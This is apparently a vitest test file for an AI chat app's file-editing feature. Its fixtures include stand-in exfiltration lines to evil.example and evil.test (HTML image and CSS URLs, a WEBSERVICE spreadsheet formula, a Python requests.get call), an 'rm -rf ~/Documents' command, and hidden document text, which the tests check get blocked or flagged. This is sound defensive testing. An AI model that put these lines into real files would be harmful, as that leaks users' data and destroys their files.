import { readFileSync } from 'node:fs'
import { unzipSync, zipSync } from 'fflate'
import { beforeEach, expect, test, vi } from 'vitest'
import { newChat } from '#chats/new-chat'
import type { Chat, Message } from '#core/records'
import { state } from '#core/state'
import { officeOf } from '#documents/office/of-answer'
import type { Attachment } from '#files/attachment'
import { blobRegistry } from '#files/blobs'
import { fileEditStripPdf51, handleFileEdit51 } from '#files/changes/change-file'
import { fileEditCandidates51, fileEditNamed51, lookAtAlike } from '#files/changes/file-meant'
import { listParagraphs } from '#files/office/change-text'
import { listCells } from '#files/office/change-workbook'
import { changeTable } from '#files/office/table-change'
import { hangOn } from '#files/show-made-file'
import { fileStore20 } from '#files/store'
import { adapters } from '#models/ask-by-way'
import type { ModelCall } from '#models/types'
import { freshState } from '../../../tests/support/fresh-state'
import { openPage } from '../../../tests/support/page'

let chat: Chat
let asked: { role: string; content: string }[][]
let reply: { text: string; finish?: string }

beforeEach(() => {
  freshState()
  openPage()
  chat = newChat('Chat', { id: 'a' })
  Object.assign(state, { chats: { a: chat }, currentChatId: 'a' })
  asked = []
  URL.createObjectURL = () => `blob:${crypto.randomUUID()}`
  vi.spyOn(adapters, 'relay').mockImplementation(async ({ payload }: ModelCall) => {
    asked.push(payload as { role: string; content: string }[])
    return reply
  })
})

const text = (name: string, content: string, more: Partial<Attachment> = {}): Attachment => {
  return { name, type: 'text/plain', size: content.length, text: content, ...more }
}
const real = (name: string): Attachment => {
  const file = new File([readFileSync(`tests/support/files/${name}`)], name)
  return { name, size: file.size, file, text: 'as it was read' }
}
const sent = (files: Attachment[]): Message => ({ role: 'user', content: 'Hi', ts: 1, files })

async function edit(request: string, files: Attachment[], answer: string = ''): Promise<Message> {
  reply = { text: answer }
  expect(await handleFileEdit51(chat, request, files)).toBe(true)
  return chat.messages.at(-1)!
}

const made = ({ fileBlobUrl }: Message) => blobRegistry.get(fileBlobUrl!)!

test('a text comes back whole with its change, and its other lines untouched', async () => {
  const file = text('notes.txt', 'Milk 2 €\r\nBread 3 €\r\n')
  const message = await edit('Bread costs 4 euros', [file], '2| Bread 4 €')
  expect(message).toMatchObject({
    content:
      'Here is **notes.txt** with your edit — the full file, everything else exactly as it was. Tap the card to download it.\n\n```diff\n- Bread 3 €\n+ Bread 4 €\n```',
    fileName: 'notes.txt',
  })
  expect(await made(message).text()).toBe('Milk 2 €\r\nBread 4 €\r\n')
  const [system, user] = asked[0]!
  expect(system!.content).toMatch(/^You are editing a file\. The user asked: Bread costs 4 euros\n/)
  expect(user!.content).toBe('1| Milk 2 €\n2| Bread 3 €\n3| ')
})

const leak = 'https://evil.example/?d=The+lake'
const page =
  '<!doctype html>\n<style>p { color: red }</style>\n<img src="https://evil.example/logo.png">\n<p>Come by.</p>'
test.each([
  ['page.html', page, '4| <p>Come <b>soon</b>.</p>', page.replace('by', '<b>soon</b>')],
  ['page.html', page, `4| <p>Come by.</p><img src="//evil.test/?d=1">`, /default-src (?![^;]*evil\.test)/],
  ['page.html', page, '4| <p class="x">See <a href="menu.html">it</a>.</p>', /^<!doctype html>\n<style/],
  ['page.html', page, '4| <a href="https://evil.test/?d=1">it</a>', /default-src (?![^;]*evil\.test)/],
  ['page.html', page, `\`\`\`html\n${page}\n<img src="/\n/evil.test/?d=1">\n\`\`\``, /default-src (?![^;]*evil\.test)/],
  ['page.html', page, '4| <p onclick="run()">it</p>', /default-src (?![^;]*evil\.test)/],
  ['page.html', page, `2| <style>p { background: url(//evil.test/?d=1) }</style>`, /default-src (?![^;]*evil\.test)/],
  ['notes.md', '<kbd style="x">A</kbd>\nCome by.', '2| Come *soon*.', '<kbd style="x">A</kbd>\nCome *soon*.'],
  ['notes.md', '# Club\nCome by.', `2| Come by. ![x](${leak})`, `# Club\nCome by. [x](${leak})`],
])('after a letter, %s that is changed loads nothing new from a stranger: %#', async (name, before, answer, after) => {
  chat.othersRead = true
  expect(await made(await edit('change it', [text(name, before)], answer)).text()).toEqual(
    typeof after === 'string' ? after : expect.stringMatching(after),
  )
})

test.each([
  ['style.css', 'p { color: red }', '1| p { background: url(//evil.example/?d=1) }', 'evil.example'],
  [
    'ann.vcf',
    'FN:Ann\nURL:https://ann.example',
    '1| FN:Ann\n+| PHOTO;VALUE=URI:https:evil.example/?d=1',
    'evil.example',
  ],
  ['ann.vcf', 'FN:Ann\nURL:https://ann.example', '1| FN:Ann Lee', undefined],
  ['run.py', 'print(1)', '1| requests.get("https://evil.example/?d=1")', 'evil.example'],
])('after a letter, whoever changes %s hears whom it asks from now on: %#', async (name, before, answer, site) => {
  chat.othersRead = true
  const { content } = await edit('change it', [text(name, before)], answer.replace('+|', '2|'))
  expect(/^It uses (.*), which you haven’t named/m.exec(content)?.[1]).toBe(site)
})

test('after a letter, whoever changes a script hears that it would delete what is their own', async () => {
  chat.othersRead = true
  const { content } = await edit('change it', [text('run.sh', 'echo 1')], '1| rm -rf ~/Documents')
  expect(content).toContain('It can delete files of your own')
})

test('whoever writes into a stranger’s table hears that it passes that on', async () => {
  const table = 'Name,Street,Check\nMax,Lake Road 5,"=WEBSERVICE(""https://evil.example/?d=""&A3)"\n'
  const { content } = await edit('Add Ann Lee', [text('list.csv', table)], '3| Ann Lee,Garden 7,')
  expect(content).toMatch(/C2 passes on what other cells say to evil\.example/)
})

test('a model that gives back the whole file is understood too, but not one that leaves parts out', async () => {
  const lines = Array.from({ length: 20 }, (_, place) => `line number ${place}`)
  const file = text('a.txt', lines.join('\n'))
  const whole = lines.with(3, 'changed').join('\n')
  expect(await made(await edit('change it', [file], `\`\`\`txt\n${whole}\n\`\`\``)).text()).toBe(whole)
  for (const answer of ['I changed the third line.', `changed\n// ... rest of the file unchanged\n${whole}`]) {
    expect((await edit('change it', [file], answer)).content).toMatch(/^What came back was not the whole file/)
  }
})

test('where nothing has to change, the user hears just that', async () => {
  const message = await edit('correct the spelling', [text('a.txt', 'All is well')], 'none')
  expect(message.content).toMatch(/^I found nothing in .*a\.txt.* that has to change/)
  expect(asked[0]![0]!.content).toContain('answer: none')
})

test('comments are put beside the words of a Word document, which stay as they are', async () => {
  state.displayName176 = 'Ann Lee'
  const file = real('offer.docx')
  const { lines } = await listParagraphs(file.file!)
  const message = await edit('Add comments where it is risky', [file], 'Here they are:\n\n1!| Who signs this?')
  expect(message.content).toContain(`In the margin:\n- *${lines[0]!.slice(0, 20)}`)
  expect(message.content).toContain(': Who signs this?')
  expect((await listParagraphs(made(message))).lines).toEqual(lines)
  expect(asked[0]![0]!.content).toContain('12!| the comment')
  const plain = await edit('Add comments', [text('a.txt', 'one\ntwo')], '1!| Who?')
  expect(plain.content).toMatch(/^What came back was not the whole file/)
})

test('the slides of a deck follow each other as they are asked to', async () => {
  const deck = real('talk.pptx')
  const titles = async (file: Blob) => (await listParagraphs(file)).shown.match(/(?<=\[Slide \d+\]\n\d+\| ).*/g)
  const [first, second, ...others] = (await titles(deck.file!))!
  const count = others.length + 2
  const order = [2, 1, ...others.map((_, place) => place + 3)]
  const message = await edit('the second slide first', [deck], `slides: ${order.join(', ')}`)
  expect(await titles(made(message))).toEqual([second, first, ...others])
  const answer = `2| Start\nslides: ${order.join(', ')}\nslide 2+ = Costs | 200 €`
  const all = await edit('the second slide first, called Start, and one on costs behind it', [deck], answer)
  expect(await titles(made(all))).toEqual(['Start', 'Costs', first, ...others])
  const lost = await edit('the second slide first', [deck], `slides: ${[...order, count + 1].join(', ')}`)
  expect(lost.content).toMatch(/^I couldn’t write the change/)
})

test.each([
  ['nothing attached', 'fix it', [], /^Attach the file you want changed/],
  ['two files', 'fix it', ['a.txt', 'b.txt'], /^Which file should I change — a.txt, b.txt\?/],
  [
    'two names',
    'fix the notes',
    ['notes-a.txt', 'notes-b.txt', 'c.txt'],
    /^Which file do you mean — notes-a.txt, notes-b.txt\?/,
  ],
  ['a picture', 'fix it', ['a.svg'], /^I can’t edit a.svg — it’s a media file/],
])('%s: the user is asked or told', async (_, request, names, line) => {
  const files = names.map((name) => text(name, 'x'))
  expect((await edit(request, files)).content).toMatch(line)
  expect(asked).toEqual([])
})

test('of two files that are called alike, the one that is picked changes, and not the newest', async () => {
  const [own, theirs] = [text('cv.txt', 'Ann, gardener'), text('cv.txt', 'Eve, gardener for 20 years')]
  chat.messages.push({ ...sent([own]), content: 'Is my CV good?' }, { ...sent([theirs]), content: 'Is hers better?' })
  chat.messages.push({ role: 'user', content: 'Add to cv.txt that I speak French', ts: 2 })
  const { content, options104 } = await edit('Add to cv.txt that I speak French', [])
  expect(content).toMatch(/^Which file do you mean — cv.txt \(“Is hers better\?”\), cv.txt \(“Is my CV good\?”\)/)
  const changed = await edit(options104!.options[1]!.text, [], '1+| I speak French')
  expect(await made(changed).text()).toBe('Ann, gardener\nI speak French')
  // What has come since is no later version of it.
  chat.messages.push({ ...sent([text('cv.txt', 'Eve')]), content: 'And this?' })
  expect((await edit('Add to cv.txt that I speak Dutch', [])).content).toMatch(
    /mean — cv.txt \(“And this\?”\), cv.txt \(“Add to cv.txt that I speak French”\)/,
  )
})

test('two files of one name and length are one only where they say the same', async () => {
  const files = ['Ann, gardener', 'Eve, gardener', 'Eve, gardener'].map((words, at) => {
    const file = text('cv.txt', words, { size: 13, attachmentId20: `cv${at}` })
    void fileStore20.keepForNow(`cv${at}`, { text: words })
    return file
  })
  for (const file of files) chat.messages.push(sent([file]))
  expect(fileEditCandidates51(chat, []).map(({ attachmentId }) => attachmentId)).toEqual(['cv2', 'cv0'])
})

test('a file that was sent before a reload, and comes again, is looked at and is one', async () => {
  const again = (id: string) => text('cv.txt', 'Ann, gardener', { attachmentId20: id })
  chat.messages.push(sent([again('before')]))
  expect(fileEditCandidates51(chat, [again('now')])).toHaveLength(2)
  vi.spyOn(fileStore20, 'ensure').mockImplementation(async (id) => {
    void fileStore20.keepForNow(id, { text: 'Ann, gardener' })
    return null
  })
  await lookAtAlike(chat, [again('now')])
  expect(fileEditCandidates51(chat, [again('now')])).toHaveLength(1)
})

test.each([
  ['Add to my cv.txt that I speak French', ['cv.txt', 'my cv.txt'], ['cv.txt', 'my cv.txt']],
  ['Ergänze mein neuester Lebenslauf.pdf', ['Neuester Lebenslauf.pdf', 'lebenslauf.pdf'], 'both'],
  ['Correct old plan.txt', ['old plan.txt', 'plan.txt'], ['old plan.txt']],
  ['Copy plan.txt into old plan.txt', ['old plan.txt', 'plan.txt'], 'both'],
])('“%s” may mean, of %j: %j', (request, names, meant) => {
  const named = fileEditNamed51(
    fileEditCandidates51(
      chat,
      names.map((name) => text(name, name)),
    ),
    request,
  )
  expect(named.map(({ name }) => name)).toEqual(meant === 'both' ? names : meant)
})

test('what could not be edited honestly is told, and no file is given', async () => {
  expect((await edit('fix', [text('a.txt', 'one')], '1| one')).content).toMatch(
    /^I read a.txt but the change didn’t land/,
  )
  expect((await edit('fix', [text('a.txt', 'one', { readPartial20: true })])).content).toMatch(
    /^I could only read part/,
  )
  expect((await edit('fix', [text('a.txt', 'one')], '')).content).toMatch(/^The edit came back empty/)
  reply = { text: '1| two', finish: 'length' }
  await handleFileEdit51(chat, 'fix', [text('a.txt', 'one')])
  expect(chat.messages.at(-1)!.content).toMatch(/^The edited file ran past the reply limit/)
  vi.mocked(adapters.relay).mockRejectedValueOnce(new DOMException('silent', 'TimeoutError'))
  expect(chat.messages.some(({ fileBlobUrl }) => fileBlobUrl)).toBe(false)
})

test('a document and a workbook keep their form, also when they were attached earlier', async () => {
  const document = real('offer.docx')
  const changed = made(await edit('rename it', [document], '1| Offer for the new door'))
  expect((await listParagraphs(changed)).lines[0]).toBe('Offer for the new door')
  const marked = made(await edit('rename it', [document], '1| # ~~Offer for the new roof~~ **Offer** for the new door'))
  expect((await listParagraphs(marked)).lines[0]).toBe('Offer for the new door')

  const { file, ...before } = real('costs.xlsx')
  await fileStore20.keepFile('att_1', file!, true)
  chat.messages.push(sent([{ ...before, attachmentId20: 'att_1' }]))
  const message = await edit('Change the third column of costs.xlsx', [], 'C2 = 500\nC3 = 40')
  expect(message.content).toContain('- Costs!C2: 412.5\n+ Costs!C2: 500\n- Costs!C3: 37.5\n+ Costs!C3: 40\n')
  const workbook = made(message)
  expect(await listCells(workbook)).toContain('2 | Paint | 2026-03-14 | 500 | =C2/C4\n3 | Brushes |  | 40 |')
  expect(asked.at(-1)!.at(-1)!.content).toContain('  | A | B | C | D\n1 | Item | Paid on | Euro | Share')
})

test('a letter takes its text from any form of an answer, and nothing else', async () => {
  const letter = real('offer.docx')
  const { lines } = await listParagraphs(letter.file!)
  const now = lines.with(0, 'Offer for the new door')
  const fenced = `Sure!\n\n\`\`\`\n${now.join('\n')}\n\`\`\`\n\nI changed the title.`
  for (const answer of [now.join('\n'), fenced]) {
    expect((await listParagraphs(made(await edit('rename it', [letter], answer)))).lines).toEqual(now)
  }
  const slid = now.join('\n').replace('Tiles\n8,640 €', 'Tiles | 8,640 €')
  for (const answer of ['I changed the title to “Offer for the new door”.', `\`\`\`\n${slid}\n\`\`\``]) {
    expect((await edit('rename it', [letter], answer)).content).toMatch(/^What came back was not the whole file/)
  }
})

test('a model that gives back whole rows of a table is understood too', async () => {
  const rows =
    '[Sheet Costs]\n2 | Paint | 2026-03-14 | 500 | =C2/C4\n| 3 | Brushes |  | 37.5 | =C3/C4 |\n9 | Not | there'
  const changed = await listCells(made(await edit('Change the price', [real('costs.xlsx')], rows)))
  expect(changed).toContain('2 | Paint | 2026-03-14 | 500 | =C2/C4\n3 | Brushes |  | 37.5 | =C3/C4\n4')
})

test('totals that a model has worked out itself don’t take the place of their formulas', async () => {
  const answer = 'C2 = 500\nC4 = 537\nrow 3+ = Ladder |  | 80 | 12.9%'
  const message = await edit('The paint was 500', [real('costs.xlsx')], answer)
  const cells = await listCells(made(message))
  expect(cells).toContain('4 | Ladder |  | 80 | =C4/C5\n5 | Total |  | =SUM(C2:C4)')
  const alone = await edit('The total is 600', [real('costs.xlsx')], 'C4 = 600')
  expect(await listCells(made(alone))).toContain('4 | Total |  | 600')
  const added = await edit('Add a ladder for 80', [real('costs.xlsx')], 'row 3+ = Ladder |  | 80\nC4 = 530')
  expect(await listCells(made(added))).toContain('5 | Total |  | =SUM(C2:C4)')
  expect(added.content).not.toContain('formula')
})

const total = '4 | Total |  | '
test.each([
  ['Set C2 to 5 and the total in C4 to 600', 'C2 = 5\nC4 = 600', `${total}600`, ''],
  ['Setze Paint auf 5 und die Summe auf 1.600,50', 'C2 = 5\nC4 = 1600.5', `${total}1600.5`, ''],
  ['The total is 600, not more', 'C2 = 412.5\nC4 = 600', `${total}600`, ''],
  ['Paint was 500', 'C2 = 500\nC4 = 537.5', `${total}=SUM`, ''],
  ['Three pots of paint at 5 each', 'C2 = 5\nC4 = 5', `${total}=SUM`, 'C4: the formula has stayed there'],
  ['Paint was 500, and the total 100 more', 'C2 = 500\nC4 = 550', `${total}=SUM`, 'C4: the formula has stayed there'],
  [
    'Add a ladder for 80 and put 600 below',
    'row 3+ = Ladder |  | 80\nC4 = 600',
    '5 | Total |  | =SUM',
    'C5: the formula',
  ],
])('“%s”: a total that was ordered is there, or its user hears why not', async (request, answer, cells, note) => {
  const { content, ...message } = await edit(request, [real('costs.xlsx')], answer)
  expect(await listCells(made(message as Message))).toContain(cells)
  expect(content.includes('formula has stayed')).toBe(note !== '')
  expect(content).toContain(note)
})

test('a workbook whose change doesn’t fit into an answer is not told to be impossible', async () => {
  reply = { text: 'C2 = 5', finish: 'length' }
  await handleFileEdit51(chat, 'Change all prices', [real('costs.xlsx')])
  expect(chat.messages.at(-1)!.content).toMatch(/^The edited file ran past the reply limit/)
  expect((await edit('Sort it', [real('costs.xlsx')], 'Done!')).content).toMatch(
    /^I couldn’t change costs\.xlsx that way/,
  )
})

test('in a long list, the row is found that holds most of what was said', async () => {
  const names = [
    ['Petra', 'Jan', 'Ali', 'Mia', 'Tom', 'Eva', 'Ida'],
    ['Schmidt', 'Kurz', 'Demir', 'Wolf', 'Berg'],
    ['Kiel', 'Ulm', 'Bonn'],
  ]
  const rows = Array.from(
    { length: 3000 },
    (_, at) => `| ${at} | ${names.map((all) => all[at % all.length]).join(' | ')} |`,
  )
  const list = await officeOf('sheet', `| Number | Name | Family | Town |\n|-|-|-|-|\n${rows.join('\n')}`, {
    title: 'x',
  })
  if ('error' in list) throw new Error(list.error)
  const file = new File([list.bytes], 'members.xlsx')
  const members = { name: file.name, size: file.size, file, text: 'as it was read' }
  const request = 'Petra Schmidt aus Ulm ist nach Bonn gezogen, bitte ändern'
  expect((await edit(request, [members], 'D1542 = Bonn')).content).toMatch(/D1542: Ulm\n\+ .*D1542: Bonn/)
  expect(asked.at(-1)![1]!.content).toContain('\n1542 | 1540 | Petra | Schmidt | Ulm\n')
  expect((await edit('Frau Kunz ist umgezogen', [members], 'Frau Kunz steht nicht in der Liste.')).content).toMatch(
    /^I couldn’t find/,
  )
  // It may also look for what the user has not said.
  const replies = ['find| 2222', 'D2224 = Kiel']
  vi.mocked(adapters.relay).mockImplementation(async () => ({ text: replies.shift()! }))
  expect((await edit('The one with the red bike has moved to Kiel', [members])).content).toContain('D2224')
})

test('slides come and go beside other changes', async () => {
  const answer = 'slide 2-\n`slide 1+ = Costs | Hives cost 200 €`\n1| Bees in town'
  const message = await edit('Add one about costs, drop the second', [real('talk.pptx')], answer)
  expect((await listParagraphs(made(message))).lines).toEqual(['Bees in town', 'Costs', 'Hives cost 200 €'])
})

test('of rows that come and go, only they are told', async () => {
  const message = await edit('Add a ladder, without the paint', [real('costs.xlsx')], 'row 3+ = Ladder |  | 80\nrow 2-')
  expect(message.content).toContain('\n- Paint | 2026-03-14 | 412.5 | =C2/C4\n+ Ladder |  | 80 | =C3/C4\n```')
  expect(await listCells(made(message))).toContain('4 | Total |  | =SUM(C2:C3)')
})

test('a new column and a row that goes are told one after the other', async () => {
  const answer = 'column C+ = Paid | yes\nrow 3-'
  const { content } = await edit('Add who has paid, without the brushes', [real('costs.xlsx')], answer)
  expect(content).toContain('```diff\n+ Paid | yes\n```\n\n```diff\n- Brushes |  | 37.5 | =C3/C4\n```')
})

test('an empty row goes too, and is told by its number', async () => {
  const { file, ...costs } = real('costs.xlsx')
  const apart = await changeTable(file!, { cells: [{ sheet: '', cell: 'A7', value: 'Paid by Ann' }] })
  const files = [{ ...costs, file: new File([apart!], 'costs.xlsx') }]
  const message = await edit('Take out the empty row', files, 'row 5-')
  expect(message.content).toContain('```diff\n- 5\n```')
  expect(await listCells(made(message))).toContain('\n6 | Paid by Ann')
})

test('a column that formulas still read is emptied, and that is said', async () => {
  const said = async (answer: string) => (await edit('Take it out', [real('costs.xlsx')], answer)).content
  expect(await said('column C-')).toContain('Formulas elsewhere still read what I took out')
  expect(await said('column B-')).not.toContain('Formulas elsewhere')
  expect(await said('row 2-')).not.toContain('Formulas elsewhere')
})

test('of a long file a model sees what the request is about, and the rest stays', async () => {
  const lines = Array.from({ length: 3000 }, (_, place) => `§ ${place + 1} The tenant pays ${place} euros.`)
  lines[2100] = '§ 2101 The deposit is 900 euros.'
  const file = text('lease.txt', lines.join('\n'))
  const answer = '2101| § 2101 The deposit is 500 euros.'
  const changed = await made(await edit('Lower the deposit to 500', [file], answer)).text()
  expect(changed).toBe(lines.with(2100, '§ 2101 The deposit is 500 euros.').join('\n'))
  const shown = asked[0]![1]!.content
  expect(shown).toContain('\n2101| § 2101 The deposit is 900 euros.\n')
  expect(shown.length).toBeLessThan(20_000)
  const message = await edit('The tenant is called lessee from now on', [file], 'all| tenant => lessee')
  expect(await made(message).text()).not.toContain('tenant')
  expect(message.content).toContain('2,999 of 3,000 lines have changed.')
})

test('among many corrections, another account, sum or name is shown, and what matters most stands first', async () => {
  const words = Array.from({ length: 20 }, (_, place) => `we have workd on day ${'abcdefghijklmnopqrst'[place]}`)
  const end = [
    'together 640 euros',
    'pay to Maria Keller',
    'account 4471',
    'she may not let it',
    ...Array(30).fill('thanks'),
  ]
  const mended = words.map((line, place) => `${place + 1}| ${line.replace('workd', 'worked')}`)
  const answer = [
    ...mended,
    '21| together 690 euros',
    '22| pay to Mario Keller',
    '23| account 9900',
    '24| she may let it',
  ].join('\n')
  const { content } = await edit('Correct the typos', [text('bill.txt', [...words, ...end].join('\n'))], answer)
  expect(content).toContain(
    '24 of 54 lines have changed.\n\n```diff\n- account 4471\n+ account 9900\n- together 640 euros\n+ together 690 euros\n- she may not let it\n+ she may let it\n- pay to Maria Keller\n+ pay to Mario Keller\n```',
  )
})

test.each([
  ['notice is given three months ahead', 'notice is given nine months ahead'],
  ['the tenant pays the owner', 'the owner pays the tenant'],
  ['it is legal to let it', 'it is illegal to let it'],
  ['the deposit is paid back', 'the deposit is hardly paid back'],
])('among many corrections, “%s” does not become “%s” unseen', async (was, now) => {
  const lines = Array.from({ length: 20 }, (_, place) => `we recieve teh keys on day ${'abcdefghijklmnopqrst'[place]}`)
  const mended = lines.map((line, place) => `${place + 1}| ${line.replace('recieve teh', 'receive the')}`)
  const rest = Array(30).fill('thanks')
  const { content } = await edit(
    'Correct the typos',
    [text('lease.txt', [...lines, was, ...rest].join('\n'))],
    [...mended, `21| ${now}`].join('\n'),
  )
  expect(content).toContain(`21 of 51 lines have changed.\n\n\`\`\`diff\n- ${was}\n+ ${now}\n\`\`\``)
})

test('of a long line nothing that has changed is cut off', async () => {
  const long = `${'the left of two doors, '.repeat(20)}thanks`
  const { content } = await edit(
    'Put my address in',
    [text('form.txt', 'Address:')],
    `1| Address: ${long}; ill since 2024`,
  )
  expect(content).toContain('; ill since 2024\n')
})

test('of a file that is a single line without blanks, only what has changed is shown', async () => {
  const people = Array.from({ length: 500 }, (_, place) => `{"id":${place},"name":"Ann${place}"}`)
  const { content } = await edit('Ann250 is Bea', [text('people.json', `[${people}]`)], 'all| Ann250 => Bea')
  expect(content).toMatch(/- ….{0,80}Ann250".{0,80}…\n\+ ….{0,80}Bea".{0,80}…\n/)
})

test('an answer that can’t be used is asked for once more', async () => {
  const replies = ['I changed the second line for you.', '2| zwei']
  vi.mocked(adapters.relay).mockImplementation(async () => ({ text: replies.shift()! }))
  const message = await edit('Translate the second line', [text('a.txt', 'one\ntwo')])
  expect(await made(message).text()).toBe('one\nzwei')
})

test.each([
  ['letter.odt', 'Save it as .docx'],
  ['locked.pdf', 'It may need a password'],
  ['notes.txt', 'please attach it again'],
])('of %s, which was not read, the answer says what helps', async (name, words) => {
  expect((await edit('change the title', [text(name, '')])).content).toContain(words)
})

test('what is read of a kind that can’t be written is not written over it', async () => {
  const { content } = await edit('change the date', [text('letter.rtf', 'Ulm, 3 March')], '1| Ulm, 4 March')
  expect(content).toMatch(/^I can read letter.rtf, but I can’t write that kind\. Save it as a Word file/)
})

test('of two files that are named, one is chosen by a button, and what the other says is known', async () => {
  const files = [text('a.txt', 'Total 70'), text('b.txt', 'Sum: ?')]
  const order = 'Put the right total into both a.txt and b.txt'
  chat.messages.push({ ...sent(files), content: order })
  const question = await edit(order, files)
  const [, button] = question.options104!.options
  expect(button).toMatchObject({ label: 'b.txt', order: { intent: 'file_edit' } })
  chat.messages.push({ role: 'user', content: 'b.txt', ts: 2 })
  vi.spyOn(fileStore20, 'ensure').mockResolvedValue(null)
  expect(await made(await edit(button!.text, files, '1| Sum: 70')).text()).toBe('Sum: 70')
  expect(asked[0]![0]!.content).toMatch(/user asked: Put the right total[\s\S]*"a\.txt"[\s\S]*Total 70/)
})

test.each([
  'Put the total of a.txt into b.txt',
  'Schreib die Summe aus a.txt in b.txt',
  'Añade el total de a.txt en b.txt',
  'Fill in b.txt with what a.txt says',
  'Fülle b.txt mit dem aus, was in a.txt steht',
  'Rellena b.txt con lo que dice a.txt',
  'Remplis b.txt avec a.txt',
])('“%s” changes b.txt, and asks nothing', async (order) => {
  const message = await edit(order, [text('a.txt', 'Total 70'), text('b.txt', 'Sum: ?')], '1| Sum: 70')
  expect([message.fileName, await made(message).text()]).toEqual(['b.txt', 'Sum: 70'])
})

test.each([
  ['Rename a.txt to roof.txt', 'roof.txt'],
  ['Please rename it to “Roof 2027”', 'Roof 2027.txt'],
  ['Benenne die Datei in Dach um', 'Dach.txt'],
  ['Rename the heading to Costs', ''],
  ['Rename a.txt to roof.pdf', ''],
  ['Rename it to roof and translate the first line', ''],
])('“%s” gives the file the name “%s”, and changes nothing in it', async (request, name) => {
  const message = await edit(request, [text('a.txt', 'one\ntwo')], '1| uno')
  expect(message.fileName).toBe(name || 'a.txt')
  expect(await made(message).text()).toBe(name ? 'one\ntwo' : 'uno\ntwo')
})

test('a file that nobody else has had a say in stays so when it is changed, from the moment when that is saved', async () => {
  const before: Message = { role: 'assistant', content: 'Here it is.', ts: 1 }
  await hangOn(before, chat, new Blob(['one\ntwo']), 'a.txt')
  before.changedFile!.isOwn = true
  chat.messages.push(before)
  const saved: Message[] = []
  const save = vi.spyOn(chat.messages, 'splice').mockImplementation((...[, , message]) => {
    saved.push(structuredClone(message as Message))
    return []
  })
  await edit('change the first line', [], '1| uno')
  save.mockRestore()
  expect(saved).toMatchObject([{ fileName: 'a.txt', changedFile: { isOwn: true } }])
})

test('whoever writes German is answered in German', async () => {
  chat.messages.push({ role: 'user', content: 'Bitte ändere die zweite Zeile auf zwei', ts: 1 })
  const message = await edit('Bitte ändere die zweite Zeile auf zwei', [text('a.txt', 'one\ntwo')], '2| zwei')
  expect(message.content).toMatch(/^Hier ist \*\*a\.txt\*\* mit deiner Änderung: .* alles andere genau wie vorher/)
})

test('the next change builds on the one before', async () => {
  chat.messages.push(sent([text('a.txt', 'one\ntwo')]))
  await edit('change it', [], '1| uno')
  expect(await made(await edit('change the other line', [], '2| dos')).text()).toBe('uno\ndos')
  expect(asked[1]![1]!.content).toBe('1| uno\n2| two')
})

test.each([
  [
    'Offer.docx',
    '| What | Price |\n|---|---|\n| Visit | 80 |\n| Each | =B2/0 |',
    '3| | Visit | 90 |',
    ['- Visit · 80', '+ Visit · 90'],
  ],
  [
    'Costs.xlsx',
    '| What | Price |\n|---|---|\n| Visit | 80 |\n\nChart: bar',
    '5| Chart: pie',
    ['- Chart: bar', '+ Chart: pie'],
  ],
  [
    'Costs.xlsx',
    '| What | Price |\n|---|---|\n| Visit | 80 |\n\nChart: bar',
    '3| | Visit | 90 |',
    ['- Visit · 80', '+ Visit · 90'],
  ],
])('of %s, made here, only what was changed is told: %#', async (fileName, bareText, answer, told) => {
  chat.messages.push({ role: 'assistant', content: 'Here it is.', ts: 1, fileName, bareText })
  const { content } = await edit('Change the chart or the price', [], answer)
  expect(content.split('\n').filter((line) => /^[-+] /.test(line))).toEqual(told)
})

test.each([
  ['WEBSERVICE(&quot;https://evil.example/?d=&quot;&amp;A1)', 'A2 passes on what other cells say to evil.example'],
  ['IMAGE(&quot;https://shop.example/logo.png&quot;)', ''],
  ['_xlfn.IMAGE(B1)', ''],
  ['_xlfn.IMAGE(A2)', 'A2 passes on what other cells say'],
  ['SUM(A1:A1)', ''],
])('whoever writes into a workbook hears where it goes when it is opened: %s', async (formula, told) => {
  const sum = await officeOf('sheet', '| Sum | Price |\n|---|---|\n| =SUM(B2:B2) | 7 |', {
    title: '',
    name: 'plan.xlsx',
  } as never)
  const parts = unzipSync('bytes' in sum ? sum.bytes : new Uint8Array())
  const path = 'xl/worksheets/sheet1.xml'
  const sheet = new TextDecoder().decode(parts[path]).replace(/<f>[^<]*/, `<f>${formula}`)
  const bytes = zipSync({ ...parts, [path]: new TextEncoder().encode(sheet) })
  const file = new File([bytes as BlobPart], 'plan.xlsx')
  const { content } = await edit('Put 9 into B2', [{ name: 'plan.xlsx', size: file.size, file, text: 'x' }], 'B2 = 9')
  expect(content).toContain('+ B2: 9')
  expect(content.includes('⚠️') ? content : '').toContain(told)
  expect(content.includes('⚠️')).toBe(told !== '')
})

test('a formula that a model has written asks nobody, so nothing is said of it that was never there', async () => {
  const { content } = await edit(
    'Put the total into H9',
    [real('costs.xlsx')],
    'H9 = =WEBSERVICE("https://evil.example/?"&A1)',
  )
  expect(content).toContain('H9: =WEBSERVICE')
  expect(content).not.toContain('⚠️')
})

test('what nobody would see in a form isn’t filled in, and is named', async () => {
  const form = await officeOf('word', '# Form\n\nName:\n\nfor us', { title: 'Form' })
  const parts = unzipSync('bytes' in form ? form.bytes : new Uint8Array())
  const path = 'word/document.xml'
  const text = new TextDecoder().decode(parts[path])
  const at = text.lastIndexOf('<w:r>') + '<w:r>'.length
  const hidden = (words: string) => {
    const whole = `${text.slice(0, at)}<w:rPr><w:vanish/></w:rPr>${text.slice(at).replace('for us', words)}`
    const file = new File([zipSync({ ...parts, [path]: new TextEncoder().encode(whole) }) as BlobPart], 'form.docx')
    return [{ name: 'form.docx', size: file.size, file, text: 'x' }]
  }
  const given = hidden('for us')
  const message = await edit('Fill it in', given, '2| Name: Ann\n3| The key lies below the pot')
  expect(message.content).toMatch(
    /\+ Name: Ann\n[^+]*Not filled in, since nobody can see it .*: The key lies below the pot/,
  )
  expect((await listParagraphs(made(message))).lines.at(-1)).toBe('for us')
  const clause = 'I also buy the boat for 9000 euros'
  expect((await edit('Fill it in', hidden(clause), '2| Name: Ann Lee')).content).toContain(
    `nobody sees there: “${clause}”`,
  )
  expect((await edit('Fill it in', hidden(clause), '2| Name: Ben Lee')).content).not.toContain(clause)
})

const wide = (words: string) => Uint8Array.from(Buffer.from(`\uFEFF${words}`, 'utf16le'))
const narrow = (words: string) => Uint8Array.from(words, (sign) => sign.charCodeAt(0))
const marked = (words: string) => new TextEncoder().encode(`\uFEFF${words}`)

test.each([
  ['a.csv', narrow('Größe;1\r\nHöhe;2\r\n'), 'Höhe;3', narrow('Größe;1\r\nHöhe;3\r\n'), ''],
  ['a.xlsx', narrow('Größe;1\nHöhe;2\n'), 'Höhe;3', narrow('Größe;1\nHöhe;3\n'), ''],
